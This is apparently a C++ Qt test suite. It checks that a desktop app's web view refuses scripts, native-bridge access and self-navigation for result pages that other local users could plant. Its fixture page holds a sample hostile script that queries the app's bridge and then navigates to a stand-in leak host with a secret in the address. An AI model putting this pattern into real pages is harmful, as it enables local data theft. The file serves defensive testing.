// Which result pages may run scripts and reach the window, and when a page may
// send the user to the browser: pages planted by other local users and pages
// that navigate by themselves, with the web engine real and a recording
// stand-in for the desktop's opener first on PATH.
#include "platform/foundation/PropertyList.h"
#include "tests/common/TestSupport.h"
#include "tests/window/WindowTestFixture.h"
#include "ui_Diagnostic.h"
#include "window/MyController.h"

#include <QDir>
#include <QFile>
#include <QMutex>
#include <QTest>
#include <QWebEnginePage>
#include <QWebEngineSettings>
#include <QWebEngineView>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

namespace {

using namespace windowtest;

// The log lines of the window, as the user's log would have them.
QMutex logLock;
QStringList logLines;
QtMessageHandler previousHandler = nullptr;

void recordLog(QtMsgType type, const QMessageLogContext& context, const QString& message)
{
    {
        QMutexLocker lock(&logLock);
        logLines.append(message);
    }
    if (previousHandler)
        previousHandler(type, context, message);
}

bool logHas(const QString& part)
{
    QMutexLocker lock(&logLock);
    for (const QString& line : logLines)
        if (line.contains(part))
            return true;
    return false;
}

// A result page: its title, a script that asks the window and then navigates
// on its own, and a link over the whole page for the user to click.
QString plantedPage()
{
    return QStringLiteral(
        "<html><head><title>planted</title><script>"
        "document.title = 'scripts ran';"
        "document.addEventListener('DOMContentLoaded', function () {"
        " var c = window.MyController;"
        " if (c) c.getClipInformation_('FindingNameKey', function (v) { document.title = 'bridge:' + v; });"
        " setTimeout(function () { location = 'http://leak.invalid/?secret=1'; }, 0);"
        "});"
        "</script></head><body style='margin:0'>"
        "<a id='link' href='http://clicked.invalid/' style='display:block;width:100vw;height:100vh'>a link</a>"
        "</body></html>");
}

void setMode(const QString& path, mode_t mode)
{
    ASSERT_EQ(::chmod(QFile::encodeName(path).constData(), mode), 0) << path.toStdString();
}

class PageTrustTest : public WindowTestFixture {
protected:
    void SetUp() override
    {
        WindowTestFixture::SetUp();
        // The desktop opener is looked for on PATH when the first address is
        // opened; the stand-in writes down what it was given.
        const QString bin = dir.filePath(QStringLiteral("bin"));
        record = dir.filePath(QStringLiteral("opened.txt"));
        ASSERT_TRUE(QDir().mkpath(bin));
        const QString opener = bin + QStringLiteral("/xdg-open");
        ASSERT_TRUE(writeTestFile(opener, QStringLiteral("#!/bin/sh\nprintf '%s\\n' \"$*\" >> '%1'\n").arg(record).toUtf8()));
        setMode(opener, 0755);
        path = qgetenv("PATH");
        qputenv("PATH", QFile::encodeName(bin) + ':' + path);
        {
            QMutexLocker lock(&logLock);
            logLines.clear();
        }
        previousHandler = qInstallMessageHandler(recordLog);
    }
    void TearDown() override
    {
        qInstallMessageHandler(previousHandler);
        qputenv("PATH", path);
        // The folders made open to others are closed again so that they can be removed.
        setMode(kestrova, 0755);
        WindowTestFixture::TearDown();
    }

    QStringList opened() const
    {
        QFile f(record);
        if (!f.open(QIODevice::ReadOnly))
            return {};
        return QString::fromUtf8(f.readAll()).split(QLatin1Char('\n'), Qt::SkipEmptyParts);
    }

    // A result file with the planted page as its only finding.
    static QString writeResult(const QString& folder)
    {
        EXPECT_TRUE(QDir().mkpath(folder));
        const QString result = folder + QStringLiteral("/case.plist");
        EXPECT_TRUE(plist::writeFile(result, QVariantList{finding(QStringLiteral("Repair"), 3.0, plantedPage())}));
        return result;
    }

    // Opens the result as File > Open does and waits for its page.
    MyController* openResult(const QString& result)
    {
        MyController* w = open(result);
        EXPECT_TRUE(waitForPage(w));
        return w;
    }

    // The user clicks the middle of the page, over its link, once it is laid out on the screen.
    static void clickPage(MyController* w)
    {
        ASSERT_TRUE(QTest::qWaitForWindowExposed(w));
        QWebEnginePage* page = w->ui()->myWebView->page();
        ASSERT_TRUE(QTest::qWaitFor([&] { return page->contentsSize().height() > 0; }, 15000));
        QWidget* target = w->ui()->myWebView->focusProxy();
        ASSERT_NE(target, nullptr) << "the view has its page";
        QTest::mouseClick(target, Qt::LeftButton, {}, target->rect().center());
    }

    // The user's click reaches the opener, and nothing else did before it.
    void expectOnlyTheClickOpened(MyController* w)
    {
        clickPage(w);
        EXPECT_TRUE(QTest::qWaitFor([&] { return !opened().isEmpty(); }, 15000)) << "the click opens the browser";
        EXPECT_EQ(opened(), QStringList{QStringLiteral("http://clicked.invalid/")});
    }

    QString record;
    QByteArray path;
};

// Another local user plants a result page in a Kestrova Folder open to all
// (no sticky bit), in a subfolder that carries the victim's name but is open
// to others: it is shown without scripts and without the bridge.
TEST_F(PageTrustTest, APlantedPageInASharedFolderRunsNoScript)
{
    setMode(kestrova, 0777);
    const QString evil = kestrova + QStringLiteral("/evil");
    ASSERT_TRUE(QDir().mkdir(evil));
    setMode(evil, 0777);
    MyController* w = openResult(writeResult(evil + QStringLiteral("/upload-tmp")));
    EXPECT_FALSE(w->pageTrusted());
    EXPECT_FALSE(w->ui()->myWebView->page()->settings()->testAttribute(QWebEngineSettings::JavascriptEnabled));
    // The user's click is still the user's: the link opens, the script never ran.
    expectOnlyTheClickOpened(w);
    EXPECT_EQ(w->ui()->myWebView->title(), QStringLiteral("planted"));
    EXPECT_EQ(w->bridge()->callCount(), 0);
    EXPECT_FALSE(logHas(QStringLiteral("leak.invalid")));
}

// The same page in a private folder of the user's own is trusted, but its own
// navigation does not reach the browser; a click on its link does.
TEST_F(PageTrustTest, AnOwnPageThatNavigatesByItselfOpensNoBrowser)
{
    const QString card = kestrova + QStringLiteral("/card");
    ASSERT_TRUE(QDir().mkdir(card));
    setMode(card, 0700);
    MyController* w = openResult(writeResult(card + QStringLiteral("/upload-tmp")));
    EXPECT_TRUE(w->pageTrusted());
    EXPECT_TRUE(QTest::qWaitFor([&] { return w->ui()->myWebView->title() == QLatin1String("bridge:Repair"); }, 15000))
        << w->ui()->myWebView->title().toStdString();
    EXPECT_TRUE(QTest::qWaitFor([] { return logHas(QStringLiteral("Navigation to http://leak.invalid dropped")); }, 15000))
        << "the page's own navigation is dropped with a log line";
    EXPECT_FALSE(logHas(QStringLiteral("secret"))) << "the log keeps no more of the address than its host";
    EXPECT_TRUE(opened().isEmpty());
    expectOnlyTheClickOpened(w);
}

// Where the result file lies decides whether its page is the window's own: a
// private repair subfolder of the user's, in a Kestrova Folder others cannot
// write into or that has the sticky bit. Each row is shown with the web engine.
TEST_F(PageTrustTest, OnlyAPrivateRepairSubfolderInAGuardedFolderIsTrusted)
{
    const QString outside = dir.filePath(QStringLiteral("outside"));
    ASSERT_TRUE(QDir().mkdir(outside));
    setMode(outside, 0700);
    struct Case {
        const char* name;
        mode_t kestrovaMode;
        const char* sub;     // the repair subfolder, relative to the Kestrova Folder
        mode_t subMode;
        bool trusted;
    };
    const QList<Case> cases = {
        {"private, in a folder of one's own", 0755, "card", 0700, true},
        {"private, in a sticky folder open to all", 01777, "card", 0700, true},
        {"private, in a folder open to all", 0777, "card", 0700, false},
        {"open to others, in a sticky folder", 01777, "card", 0777, false},
        {"open to others, in a folder of one's own", 0755, "card", 0777, false},
        // The result file directly in K/upload-tmp: the Kestrova Folder is no repair subfolder.
        {"the Kestrova Folder itself", 0755, "", 0755, false},
    };
    int n = 0;
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        setMode(kestrova, c.kestrovaMode);
        const QString sub = *c.sub ? kestrova + QStringLiteral("/%1%2").arg(QString::fromLatin1(c.sub)).arg(n++) : kestrova;
        ASSERT_TRUE(QDir().mkpath(sub));
        setMode(sub, c.subMode);
        const QString result = writeResult(sub + QStringLiteral("/upload-tmp"));
        MyController* w = openResult(result);
        EXPECT_EQ(w->pageTrusted(), c.trusted);
        // The head's script has run by the time the page has loaded, if it may run at all.
        EXPECT_EQ(w->ui()->myWebView->title() != QLatin1String("planted"), c.trusted) << w->ui()->myWebView->title().toStdString();
        // A page file in the same folder is judged alike.
        const QString page = sub + QStringLiteral("/page.html");
        ASSERT_TRUE(writeTestFile(page, plantedPage().toUtf8()));
        EXPECT_EQ(w->pageIsOwn(QUrl::fromLocalFile(page)), c.trusted);
        w->document()->close();
    }
}

// Links lead where they really are: a repair subfolder that is a link to a
// private folder elsewhere, or one made by another user, is not trusted.
TEST_F(PageTrustTest, ARepairSubfolderReachedThroughALinkOrOwnedByAnotherIsNotTrusted)
{
    const QString elsewhere = dir.filePath(QStringLiteral("elsewhere"));
    ASSERT_TRUE(QDir().mkdir(elsewhere));
    setMode(elsewhere, 0700);
    ASSERT_TRUE(QFile::link(elsewhere, kestrova + QStringLiteral("/linked")));
    struct Case {
        QString sub;
        bool trusted;
    };
    QList<Case> cases = {{kestrova + QStringLiteral("/linked"), false}};
    const QString foreign = kestrova + QStringLiteral("/foreign");
    if (::geteuid() == 0) {
        // Root can give a private folder to "nobody", as another user would make it.
        setMode(kestrova, 01777);
        ASSERT_TRUE(QDir().mkdir(foreign));
        setMode(foreign, 0700);
        ASSERT_EQ(::chown(QFile::encodeName(foreign).constData(), 65534, 65534), 0);
        cases.append({foreign, false});
    }
    const QString card = kestrova + QStringLiteral("/card");
    ASSERT_TRUE(QDir().mkdir(card));
    setMode(card, 0700);
    cases.append({card, true});
    for (const Case& c : cases) {
        SCOPED_TRACE(c.sub.toStdString());
        MyController* w = openResult(writeResult(c.sub + QStringLiteral("/upload-tmp")));
        EXPECT_EQ(w->pageTrusted(), c.trusted);
        EXPECT_EQ(w->pageIsOwn(QUrl::fromLocalFile(c.sub + QStringLiteral("/upload-tmp/case.plist"))), c.trusted);
        w->document()->close();
    }
    if (::geteuid() == 0) {
        ASSERT_EQ(::chown(QFile::encodeName(foreign).constData(), 0, 0), 0);
    }
}

// A row of the history opens its case by the folder the history names: in a
// sticky Kestrova Folder, a case in a folder open to others runs no script,
// while the user's private one does.
TEST_F(PageTrustTest, AHistoryRowOfAFolderOthersCanWriteIntoRunsNoScript)
{
    setMode(kestrova, 01777);
    struct Case {
        const char* name;
        mode_t mode;
        bool trusted;
    };
    const QList<Case> cases = {{"evil", 0777, false}, {"card", 0700, true}};
    QVariantList entries;
    for (const Case& c : cases) {
        const QString folder = kestrova + QLatin1Char('/') + QString::fromLatin1(c.name);
        ASSERT_TRUE(QDir().mkdir(folder));
        setMode(folder, c.mode);
        writeResult(folder + QStringLiteral("/upload-tmp"));
        entries.append(QVariantMap{{HistoryFileKey, QStringLiteral("/cards/%1.mov").arg(QString::fromLatin1(c.name))},
                                   {HistoryFindingsKey, QVariantList{}},
                                   {HistoryVersionKey, QStringLiteral("Case-1")},
                                   {HistoryTimeKey, QStringLiteral("2026-01-01 10:00:00 +0000")},
                                   {HistoryCasesKey, folder}});
    }
    ASSERT_TRUE(plist::writeFile(kestrova + QStringLiteral("/history.plist"), QVariantMap{{HistoryCasesKey, entries}}));
    launch();
    MyController* w = open();
    for (int row = 0; row < cases.size(); ++row) {
        const Case& c = cases[row];
        SCOPED_TRACE(c.name);
        w->showHistoryRow(row);
        ASSERT_EQ(w->brokenFile(), QStringLiteral("/cards/%1.mov").arg(QString::fromLatin1(c.name))) << "the row's case";
        ASSERT_TRUE(waitForPage(w));
        EXPECT_EQ(w->pageTrusted(), c.trusted);
        EXPECT_EQ(w->ui()->myWebView->title() != QLatin1String("planted"), c.trusted) << w->ui()->myWebView->title().toStdString();
    }
}

}  // namespace
